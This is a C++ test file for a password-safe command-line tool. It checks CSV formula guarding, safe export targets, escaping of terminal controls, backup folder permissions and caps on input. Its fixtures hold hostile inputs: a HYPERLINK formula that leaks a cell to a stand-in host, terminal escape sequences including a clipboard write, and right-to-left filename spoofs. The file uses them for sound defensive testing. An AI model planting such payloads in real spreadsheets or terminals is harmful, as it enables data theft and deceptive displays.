// What zafora-cli prints or writes cannot be turned against its user:
// spreadsheet formulas, export targets that are not a new file of the
// user's, control characters on the terminal, backup folders open to
// others, failed writes, and inputs built to be slow or to cut a password.
#include <fcntl.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <thread>

#include "CliFixture.h"
#include "cli/CliError.h"
#include "cli/Json.h"
#include "cli/Password.h"
#include "cli/TerminalText.h"
#include "model/Field.h"

using namespace clitest;
namespace fs = std::filesystem;

namespace {

// One folder "Bank" holding one card whose values start with each character a spreadsheet may
// treat as a formula (=, +, -, @, tab, CR). "s3cret" and "a=b+c" are the contrasts: "a=b+c" has
// '=' only past its first character. With the card's title counted, seven cells are guarded: the
// title, Site, Phone, Balance, Login, Tab and CR.
const std::vector<FolderContent> kSafe = {
    {u"Bank",
     0,
     {{1,
       {{kFieldText, u"Site", u"=HYPERLINK(\"http://x/?\"&D2)"},
        {kFieldText, u"Password", u"s3cret"},
        {kFieldPhone, u"Phone", u"+1 555"},
        {kFieldNumber, u"Balance", u"-5"},
        {kFieldText, u"Login", u"@SUM(1)"},
        {kFieldText, u"Tab", u"\tcmd"},
        {kFieldText, u"CR", u"\rcmd"},
        {kFieldText, u"Plain", u"a=b+c"}},
       u""}}},
};

// Only the direct entries of `folder` are listed, in no set order. Callers therefore only test for
// emptiness or search names. directory_iterator throws filesystem_error if the folder cannot be
// opened.
std::vector<std::string> Entries(const std::string& folder) {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(folder))
        names.push_back(entry.path().filename().string());
    return names;
}

// The bytes a terminal would act on: C0 controls but the line break, DEL, C1
// controls and the bidirectional overrides in UTF-8.
bool HoldsTerminalControls(const std::string& text) {
    // Checks byte by byte with no UTF-8 decoding, so each rule below matches a fixed byte pattern.
    for (size_t i = 0; i < text.size(); ++i) {
        const auto c = static_cast<unsigned char>(text[i]);
        // Tab passes like the line break, because search output uses it as a column separator.
        if ((c < 0x20 && c != '\n' && c != '\t') || c == 0x7F)
            return true;
        // UTF-8 encodes C1 controls as 0xC2 followed by a byte from 0x80 to 0x9F, so any second
        // byte below 0xA0 flags one.
        if (c == 0xC2 && i + 1 < text.size() && static_cast<unsigned char>(text[i + 1]) < 0xA0)
            return true;
        // Near the end of the text, compare takes only the bytes that remain, so it never reads
        // past the string. Only these two three-byte sequences are flagged.
        if (text.compare(i, 3, "\xE2\x80\xAE") == 0 || text.compare(i, 3, "\xE2\x81\xA6") == 0)
            return true;
    }
    return false;
}

}  // namespace

// Checks three exports of the same safe: CSV with the default guard, CSV with the guard turned
// off, and JSON.
TEST(CsvFormulaGuard, CellsASpreadsheetWouldRunGetALeadingQuoteAndAreCounted) {
    Device device;
    device.MakeSafe(u"pw", kSafe);
    const CliRun guarded = device.Run({"export", "--format", "csv"});
    ASSERT_EQ(guarded.code, 0) << guarded.err;
    // The card's title is its first value: that cell is guarded too (7 in all).
    EXPECT_NE(guarded.out.find("Bank,\"'=HYPERLINK(\"\"http://x/?\"\"&D2)\",Site,"),
              std::string::npos);
    // The whole card row. Cells holding quotes or CR are wrapped in quotes with inner quotes
    // doubled, while the tab cell stays bare. The apostrophe goes inside the quotes, and the row
    // ends in CRLF.
    EXPECT_NE(guarded.out.find("Site,\"'=HYPERLINK(\"\"http://x/?\"\"&D2)\",Password,s3cret,Phone,"
                               "'+1 555,Balance,'-5,Login,'@SUM(1),Tab,'\tcmd,CR,\"'\rcmd\","
                               "Plain,a=b+c\r\n"),
              std::string::npos)
        << guarded.out;
    // The count goes to stderr, so stdout stays pure CSV. It must match the seven guarded cells of
    // kSafe.
    EXPECT_NE(guarded.err.find("7 cells begin with"), std::string::npos) << guarded.err;
    EXPECT_NE(guarded.err.find("--no-formula-guard"), std::string::npos);

    // The opt-out flag must restore every value byte for byte and drop the warning.
    const CliRun raw = device.Run({"export", "--format", "csv", "--no-formula-guard"});
    ASSERT_EQ(raw.code, 0) << raw.err;
    EXPECT_NE(
        raw.out.find("Site,\"=HYPERLINK(\"\"http://x/?\"\"&D2)\",Password,s3cret,Phone,"
                     "+1 555,Balance,-5,Login,@SUM(1),Tab,\tcmd,CR,\"\rcmd\",Plain,a=b+c\r\n"),
        std::string::npos)
        << raw.out;
    EXPECT_EQ(raw.err.find("cells begin with"), std::string::npos) << raw.err;
    // JSON is lossless and never guarded.
    const CliRun json = device.Run({"export", "--format", "json"});
    // "-5" is still exact in JSON output, which only guarded CSV would have changed.
    EXPECT_NE(json.out.find("\"value\": \"-5\""), std::string::npos);
    EXPECT_EQ(json.err.find("cells begin with"), std::string::npos);
}

// Checks that an export to an existing file replaces it with a new private file and leaves no
// temporary file behind.
TEST(ExportFile, ANewPrivateFileTakesTheTargetsPlaceWhole) {
    Device device;
    device.MakeSafe(u"pw", kSafe);
    // The old file is given mode 0644 so the test can tell a new 0600 file from one that kept the
    // old mode.
    const std::string path = device.WriteFile("export.json", "old content");
    ASSERT_EQ(chmod(path.c_str(), 0644), 0);
    // A reader that opened the old file keeps reading the old file.
    std::ifstream earlier(path);
    const CliRun run = device.Run({"export", "--format", "json", "-o", path});
    ASSERT_EQ(run.code, 0) << run.err;
    std::string old;
    // The stream opened before the export still reads the old text. That holds only if the export
    // put a new file in place of the name; writing into the old file would have shown the new text
    // here.
    std::getline(earlier, old);
    EXPECT_EQ(old, "old content");
    EXPECT_EQ(ReadBytes(path).substr(0, 1), "{");
    struct stat info {};
    ASSERT_EQ(stat(path.c_str(), &info), 0);
    // The new file is readable and writable by its owner only, whatever mode the file it replaced
    // had.
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    // Nothing else is left beside it.
    const std::vector<std::string> entries = Entries(fs::path(path).parent_path().string());
    // Any file whose name contains "zafora-cli" in the export's folder counts as left behind.
    for (const std::string& name : entries)
        EXPECT_EQ(name.find("zafora-cli"), std::string::npos) << name;
    // "-o -" is standard output.
    const CliRun dash = device.Run({"export", "--format", "json", "-o", "-"});
    EXPECT_EQ(dash.out.substr(0, 1), "{");
}

// Each case builds a target that is not a new regular file of the user's. The export must stop
// with 74, name the reason, and leave every file of the device as it was.
TEST(ExportFile, TargetsThatAreNoNewFileOfTheUsersAreRefusedUntouched) {
    struct Case {
        const char* name;
        std::function<std::string(const Device&)> target;
        const char* message;
    };
    const Case cases[] = {
        {"named pipe",
         [](const Device& d) {
             // The pipe sits one level above the device folder, so it is not one of the files that
             // Files() compares.
             const std::string fifo = d.Folder() + "/../export.fifo";
             EXPECT_EQ(mkfifo(fifo.c_str(), 0644), 0);
             return fifo;
         },
         "give -o -"},
        {"symbolic link",
         [](const Device& d) {
             const std::string file = d.WriteFile("real.json", "kept");
             // The link points to the user's own file and is still refused; only the link is
             // written, not the file it points to.
             fs::create_symlink(file, file + ".link");
             return file + ".link";
         },
         "symbolic link"},
        {"device", [](const Device&) { return std::string("/dev/null"); }, "a device"},
        {"folder", [](const Device& d) { return d.Folder(); }, "a folder"},
        {"the safe's index, spelled another way",
         [](const Device& d) {
             // This spelling passes through ".." but names the safe's index, so it is refused as
             // the safe's own file.
             return d.Folder() + "/Program Files/../Program Files/Zafora/Safe.ind";
         },
         "the safe's own file"},
        {"a hard link to the safe's data",
         [](const Device& d) {
             const std::string link = d.Folder() + "/../data-link";
             // The hard link shares the safe's data file under a name that does not spell any path
             // of the safe. It must still be refused as the safe's own file.
             EXPECT_EQ(::link((d.SafeBase() + ".dat").c_str(), link.c_str()), 0);
             return link;
         },
         "the safe's own file"},
        {"missing folder",
         [](const Device& d) { return d.Folder() + "/no such folder/export.json"; },
         "No such file"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Device device;
        device.MakeSafe(u"pw", kSafe);
        // Snapshot of the device's files, taken before the target is made, to compare against
        // after the run.
        const auto files = device.Files();
        const std::string target = c.target(device);
        // A reader waiting on a pipe would get the export: open one without blocking.
        const int reader = open(target.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
        const CliRun run = device.Run({"export", "--format", "csv", "-o", target});
        EXPECT_EQ(run.code, 74) << run.err;
        EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
        // The refusal comes before any password prompt, so the target is checked before the safe
        // is opened.
        EXPECT_FALSE(run.askedPassword);
        if (reader >= 0) {
            char byte = 0;
            struct stat info {};
            // Only a pipe can carry stray output. A read of 0 (end of input) or -1 (nothing
            // waiting) means no byte arrived.
            if (fstat(reader, &info) == 0 && S_ISFIFO(info.st_mode)) {
                EXPECT_LE(read(reader, &byte, 1), 0) << "the pipe received the export";
            }
            close(reader);
        }
        EXPECT_EQ(device.Files(), files);
        // The safe still opens with "pw" and still holds its one folder.
        EXPECT_EQ(device.Read(u"pw").size(), 1u);
    }
}

// Each UTF-16 input is paired with the exact UTF-8 text expected on the terminal. Printable
// non-ASCII text passes through, including a character stored as a surrogate pair.
TEST(TerminalText, ControlsAreShownEscaped) {
    struct Case {
        std::u16string text;
        std::string shown;
    };
    const Case cases[] = {
        {u"plain \u00e9\u4e2d\U0001F511 back\\slash",
         "plain \xC3\xA9\xE4\xB8\xAD\xF0\x9F\x94\x91 back\\slash"},
        {u"\x1b]52;c;c2VjcmV0\x07", "\\x1b]52;c;c2VjcmV0\\x07"},
        {u"a\tb\rc\nd\x7f", "a\\tb\\rc\\nd\\x7f"},
        {u"\u009b2J \u0085", "\\u009b2J \\u0085"},
        {u"\u202egnp.exe \u2066x\u2069 \u200f \u2028",
         "\\u202egnp.exe \\u2066x\\u2069 \\u200f \\u2028"},
        {std::u16string(u"lone \xD800"), "lone \xEF\xBF\xBD"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(cli::TerminalText(c.text), c.shown);
    // UTF-8 messages keep their line breaks when asked; broken bytes show as escapes.
    EXPECT_EQ(cli::TerminalText(std::string_view("one\ntwo\x1b[2J\xFF"), true),
              "one\ntwo\\x1b[2J\\xff");
    // Without the flag, the line break is escaped like any other control.
    EXPECT_EQ(cli::TerminalText(std::string_view("one\ntwo")), "one\\ntwo");
}

TEST(TerminalText, ListShowAndSearchPrintNoControlOfTheSafesTexts) {
    Device device;
    // Control sequences are placed in a folder name, a field name, field values and the note, so
    // each printing path meets one.
    device.MakeSafe(u"pw", {{u"Evil\x1b]0;title\x07",
                             0,
                             {{1,
                               {{kFieldText, u"Site", u"Mail\u202etxt.exe"},
                                {kFieldText, u"Password\r", u"x\x1b]52;c;ZXZpbA==\x07"},
                                {kFieldText, u"C1", u"\u009b31m"}},
                               u"first\r\nsecond\x1b[2J\nthird\rfake"}}}});
    const CliRun list = device.Run({"list"});
    ASSERT_EQ(list.code, 0) << list.err;
    // list prints the folder, then each card title indented by two spaces.
    EXPECT_EQ(list.out, "Evil\\x1b]0;title\\x07\n  Mail\\u202etxt.exe\n");
    // show is called with the raw control bytes, so lookup matches the stored text; only the
    // printed text is escaped.
    const CliRun show = device.Run({"show", "Evil\x1b]0;title\x07", "Mail\xE2\x80\xAEtxt.exe"});
    ASSERT_EQ(show.code, 0) << show.err;
    EXPECT_EQ(show.out,
              "Folder: Evil\\x1b]0;title\\x07\n"
              "Site: Mail\\u202etxt.exe\n"
              "Password\\r: x\\x1b]52;c;ZXZpbA==\\x07\n"
              "C1: \\u009b31m\n"
              "Note:\n  first\n  second\\x1b[2J\n  third\\rfake\n");
    const CliRun search = device.Run({"search", "mail"});
    ASSERT_EQ(search.code, 0) << search.err;
    // "mail" finds "Mail..." despite the case difference. Each hit is printed as folder, tab, card
    // title.
    EXPECT_EQ(search.out, "Evil\\x1b]0;title\\x07\tMail\\u202etxt.exe\n");
    // Scans stdout and stderr together, so an unescaped byte in an error message fails the test as
    // well.
    for (const CliRun* run : {&list, &show, &search})
        EXPECT_FALSE(HoldsTerminalControls(run->out + run->err)) << run->out;
}

// A backup into a folder that others could change must stop with 74 and write nothing into it.
TEST(Backup, AFolderOpenToOthersIsRefused) {
    struct Case {
        const char* name;
        std::function<void(const std::string&)> make;
        const char* message;
    };
    // Two of the three cases can only be set up by root.
    const bool root = geteuid() == 0;
    const Case cases[] = {
        {"writable by others",
         [](const std::string& dir) {
             fs::create_directory(dir);
             // chmod is needed because create_directory applies the umask, which may clear the
             // write bits for others.
             chmod(dir.c_str(), 0777);
         },
         "writable by other users"},
        {"another user's",
         [](const std::string& dir) {
             fs::create_directory(dir);
             // The owner is set to a user ID 4321 above our own, meant to be one that does not
             // exist. Only root may change a folder's owner.
             if (chown(dir.c_str(), geteuid() + 4321, -1) != 0)
                 ADD_FAILURE() << "chown";
         },
         "belongs to another user"},
        {"a link of another user's",
         [](const std::string& dir) {
             // The real folder is ours and private. Only the link to it is owned by someone else.
             fs::create_directory(dir + ".real");
             chmod((dir + ".real").c_str(), 0700);
             fs::create_directory_symlink(dir + ".real", dir);
             // lchown changes the link's owner and leaves its target alone.
             if (lchown(dir.c_str(), geteuid() + 4321, -1) != 0)
                 ADD_FAILURE() << "lchown";
         },
         "symbolic link of another user"},
    };
    for (const Case& c : cases) {
        // Without root, only the first case can be set up.
        if (std::string(c.name) != "writable by others" && !root)
            continue;  // only root can hand a folder or a link to someone else
        SCOPED_TRACE(c.name);
        Device device;
        device.MakeSafe(u"pw", kSafe);
        // A temporary folder outside the device, so the backup target is not one of the device's
        // own files.
        testkit::TempFolder other;
        const std::string dir = other.Path() + "/backup";
        c.make(dir);
        const CliRun run = device.Run({"backup", dir});
        EXPECT_EQ(run.code, 74) << run.err;
        EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
        // The refusal must come before anything is written into the folder.
        EXPECT_TRUE(Entries(dir).empty());
    }
}

// Checks that a backup cut off part way ends with 74, leaves no partial file, and does not block
// the next backup.
TEST(Backup, AFailedWriteEndsWith74AndLeavesNoPartialFile) {
    Device device;
    device.MakeSafe(u"pw", kSafe);
    testkit::TempFolder other;
    const std::string dir = other.Path() + "/backup";
    CliRun failed;
    {
        // Files may grow to 100 bytes only: the first copy fails part way.
        struct rlimit saved {};
        ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &saved), 0);
        // Ignoring SIGXFSZ makes a write past the size limit fail with an error instead of the
        // signal ending the process.
        const auto previous = signal(SIGXFSZ, SIG_IGN);
        struct rlimit small = saved;
        small.rlim_cur = 100;
        ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
        failed = device.Run({"backup", dir});
        // The limit and the signal handler are restored before any further assertion, so the later
        // steps and the test output are not cut short.
        setrlimit(RLIMIT_FSIZE, &saved);
        signal(SIGXFSZ, previous);
    }
    EXPECT_EQ(failed.code, 74) << failed.err;
    EXPECT_NE(failed.err.find("cannot write"), std::string::npos) << failed.err;
    // The failed copy must leave nothing behind: no partial file and no temporary file.
    EXPECT_TRUE(Entries(dir).empty());
    // Nothing blocks the next try.
    const CliRun again = device.Run({"backup", dir});
    EXPECT_EQ(again.code, 0) << again.err;
    EXPECT_FALSE(Entries(dir).empty());
}

// Checks that a password read from a pipe is refused if it contains a NUL character.
TEST(PipedPassword, ANulCharacterIsRefusedNotCut) {
    int fds[2];
    ASSERT_EQ(pipe(fds), 0);
    // The length argument keeps the NUL and the bytes after it. A plain literal would end the
    // string at "pw".
    const std::string input("pw\0tail\n", 8);
    // The 8 bytes fit in the pipe's buffer, so this write does not block before anyone reads.
    ASSERT_EQ(write(fds[1], input.data(), input.size()), static_cast<ssize_t>(input.size()));
    // Closing the write end gives the reader end of input after the 8 bytes.
    close(fds[1]);
    secure::SecretText password;
    try {
        // The password must neither be accepted nor cut short at the NUL, so success is a failure
        // of the test.
        cli::ReadPassword(fds[0], "", password);
        ADD_FAILURE() << "a password with a NUL was taken";
    } catch (const cli::CliError& e) {
        EXPECT_EQ(e.Code(), cli::kExitBadInput);
        EXPECT_NE(std::string(e.what()).find("NUL"), std::string::npos);
    }
    close(fds[0]);
}

TEST(BigInputs, AJsonObjectOfManyMembersIsRefusedAtTheCap) {
    // Builds {"k0":0,"k1":0,...} with 100000 members, far past the cap, to check that it is
    // refused.
    std::string wide = "{";
    for (int i = 0; i < 100000; ++i)
        wide += (i ? ",\"k" : "\"k") + std::to_string(i) + "\":0";
    wide += "}";
    try {
        cli::ParseJson(wide, "wide.json");
        ADD_FAILURE() << "an object of 100000 members was read";
    } catch (const cli::CliError& e) {
        EXPECT_EQ(e.Code(), cli::kExitBadInput);
        // The message names the cap of 1024 members.
        EXPECT_NE(std::string(e.what()).find("more than 1024 members"), std::string::npos)
            << e.what();
    }
    // Up to the cap, a duplicate name is still found, wherever it is.
    std::string full = "{";
    // 1023 members, k0 to k1022, each followed by a comma, so one more member closes the object at
    // exactly 1024.
    for (int i = 0; i < 1023; ++i)
        full += "\"k" + std::to_string(i) + "\":0,";
    // Exactly 1024 members are accepted, so the cap refuses only objects larger than that.
    EXPECT_EQ(cli::ParseJson(full + "\"last\":1}", "f").members.size(), 1024u);
    // The 1024th member repeats "k7", a name from early in the object. The check must catch a
    // duplicate even that far back.
    EXPECT_THROW(cli::ParseJson(full + "\"k7\":1}", "f"), cli::CliError);
}
